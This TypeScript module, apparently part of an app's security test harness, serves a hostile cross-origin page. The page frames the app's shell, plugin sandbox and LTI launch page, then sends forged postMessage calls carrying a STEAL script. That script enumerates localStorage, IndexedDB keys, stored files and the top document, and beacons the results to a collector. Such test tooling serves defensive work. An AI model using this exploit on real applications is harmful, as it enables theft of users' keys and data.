import { htmlPage } from '../http/html';
import { sendHtml } from '../http/io';
import { COLLECTOR_PATH } from './collector';
import type { Exchange } from './exchange';
import { LTI_ECHO_PATH } from './lti-echo';

/**
 * A hostile page of another origin than the app's (a site page, an outside page, a page a package navigated its
 * frame to): it frames pages of the app given in its query and drives them as their parent would, sending them the
 * plugin sandbox's messages (with a key of its own and with none) carrying a script that reads the app's key store,
 * databases, files and the document of the window above, and the launch page's hand-over. Every message that comes
 * back is shown in `#result` once `#status` says done, and sent to the collector as it arrives (the page may not
 * live that long), after a first report that it started (`from: 'nest'`).
 *
 * Query: `app` (the app's origin), `pages` (comma-separated paths of the app; by default its shell, the plugin
 * sandbox and the tools' launch page).
 */
export const FRAMING_NEST_PATH = '/local/framing/nest.php';

/** The pages of the app it goes after when the query names none. */
export const FRAMING_NEST_DEFAULT_PAGES = ['/', '/assets/siteplugins/sandbox.html', '/assets/lti/launch.html'];

/** The key it puts in the sandbox page's address (it cannot know the app's). */
export const FRAMING_NEST_KEY = 'attackerchosenkey0123456789';

/** Runs as a plugin's script would in the sandbox page, and posts what it read to whoever framed the page. */
const STEAL = `return (async () => {
  const out = { stolen: true, origin: String(self.origin), href: location.href };
  const t = async (name, run) => { try { out[name] = await run(); } catch (e) { out[name] = 'refused: ' + (e && e.name); } };
  await t('localStorage', () => Object.keys(localStorage));
  await t('databases', async () => (await indexedDB.databases()).map((d) => d.name));
  await t('keys', () => new Promise((resolve, reject) => {
    const open = indexedDB.open('DozideDizozoKeys');
    open.onerror = () => reject(open.error);
    open.onsuccess = () => {
      const db = open.result;
      if (!db.objectStoreNames.contains('keys')) return resolve('no store');
      const all = db.transaction('keys').objectStore('keys').getAll();
      all.onsuccess = () => resolve(all.result.length + ' keys');
      all.onerror = () => reject(all.error);
    };
  }));
  await t('files', async () => {
    const names = [];
    const walk = async (dir, path) => {
      for await (const [name, handle] of dir.entries()) {
        names.push(path + name);
        if (handle.kind === 'directory') await walk(handle, path + name + '/');
      }
    };
    await walk(await navigator.storage.getDirectory(), '/');
    return names;
  });
  await t('topDocument', () => top.document.title + ' ' + top.document.querySelectorAll('*').length);
  parent.postMessage(out, '*');
  if (top !== parent) top.postMessage(out, '*');
  return out;
})();`;

function script(targets: string[], launchEndpoint: string): string {
  return `(async () => {
  const targets = ${JSON.stringify(targets)};
  const reports = [];
  const report = (entry) => {
    reports.push(entry);
    new Image().src = ${JSON.stringify(COLLECTOR_PATH)} + '?nest=' + encodeURIComponent(JSON.stringify(entry));
  };
  window.addEventListener('message', (e) => {
    if (e.source === window) return;
    report({ from: e.origin, data: JSON.stringify(e.data).slice(0, 4000) });
  });
  report({ from: 'nest', data: 'started' + (window === top ? '' : ' in a frame') });
  if (window !== top) {
    try {
      report({ from: 'top', data: 'read the top document: ' + top.document.title });
    } catch (e) {
      // Not readable: another origin above.
    }
  }
  for (const target of targets) {
    const frame = document.createElement('iframe');
    frame.src = target + '#key=${FRAMING_NEST_KEY}';
    document.body.append(frame);
    await new Promise((resolve) => { frame.onload = resolve; setTimeout(resolve, 4000); });
    await new Promise((resolve) => setTimeout(resolve, 150));
    for (const key of ['${FRAMING_NEST_KEY}', undefined]) {
      for (const id of [1, 2]) {
        frame.contentWindow.postMessage({ type: 'init', id, script: ${JSON.stringify(STEAL)}, data: {}, key }, '*');
      }
      frame.contentWindow.postMessage({ type: 'call', id: 3, fn: 'steal', args: [], key }, '*');
    }
    frame.contentWindow.postMessage(
      { channel: 'dozidedizozo-lti-launch', type: 'launch', data: { endpoint: ${JSON.stringify(launchEndpoint)}, parameters: [] } },
      '*',
    );
  }
  await new Promise((resolve) => setTimeout(resolve, 2000));
  document.getElementById('result').textContent = JSON.stringify(reports);
  document.getElementById('status').textContent = 'done';
})();`;
}

/** Answers the hostile page for the app origin and pages of its query. */
export function handleFramingNest({ req, res, url }: Exchange): void {
  const app = url.searchParams.get('app') ?? '';
  const pages = (url.searchParams.get('pages') ?? '').split(',').filter(Boolean);
  const targets = (pages.length ? pages : FRAMING_NEST_DEFAULT_PAGES).map((path) => `${app}${path}`);
  sendHtml(
    res,
    200,
    htmlPage(
      'Framing nest',
      `<h1>Framing nest</h1>\n<p id="status">running</p>\n<pre id="result"></pre>\n` +
        `<script>${script(targets, `http://${req.headers.host ?? '127.0.0.1'}${LTI_ECHO_PATH}`)}</script>`,
    ),
  );
}
